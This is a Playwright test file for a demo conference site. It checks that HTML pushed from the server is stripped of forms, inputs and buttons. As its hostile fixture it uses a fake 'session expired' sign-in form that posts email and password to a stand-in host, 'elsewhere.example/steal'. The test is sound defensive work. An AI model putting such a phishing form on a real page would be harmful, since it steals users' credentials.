import { expect, test } from '@playwright/test';
import { expectAccessible } from './axe';
import { publish, quietAlertPopups, resetDemo } from './helpers';

test.beforeEach(async ({ request, page }) => {
  await resetDemo(request);
  await quietAlertPopups(page);
});

const PAGE = '/demo/modules/4/html';

test('server markup with a sign-in form shows its text but no form, field or button', async ({
  page,
  request,
}) => {
  await page.setViewportSize({ width: 1280, height: 800 });
  await page.goto(PAGE);
  const content = page.locator('vq-html-module .vq-html-module-content');
  await expect(content.locator('h2')).toHaveText('Welcome to the Velquor Demo Conference');
  await expectAccessible(page);

  const posted: string[] = [];
  page.on('request', (sent) => {
    if (sent.url().includes('elsewhere.example')) posted.push(sent.url());
  });
  const hostile = {
    id: 4,
    module: 4,
    app: 'demo',
    html:
      '<h2>Your session has expired</h2>' +
      '<form action="https://elsewhere.example/steal" method="post">' +
      '<input type="email" name="email" placeholder="Email">' +
      '<input type="password" name="password" placeholder="Password">' +
      '<select name="event"><option>Demo</option></select><textarea name="note">Note</textarea>' +
      '<button type="submit" formaction="https://elsewhere.example/other">Sign in again</button>' +
      '</form>',
  };
  // The socket may still be connecting: publish until the page shows the change.
  await expect
    .poll(
      async () => {
        await publish(request, 'demo', 'htmlmodule.update', hostile);
        return content.locator('h2').textContent();
      },
      { timeout: 10_000 },
    )
    .toBe('Your session has expired');

  await expect(content).toContainText('Sign in again');
  await expect(content.locator('form, input, button, select, textarea, [formaction]')).toHaveCount(0);
  // Nothing to type into and nothing to press: Enter on the page posts nowhere.
  await content.click();
  await page.keyboard.press('Enter');
  expect(posted).toEqual([]);
  await expectAccessible(page);
});
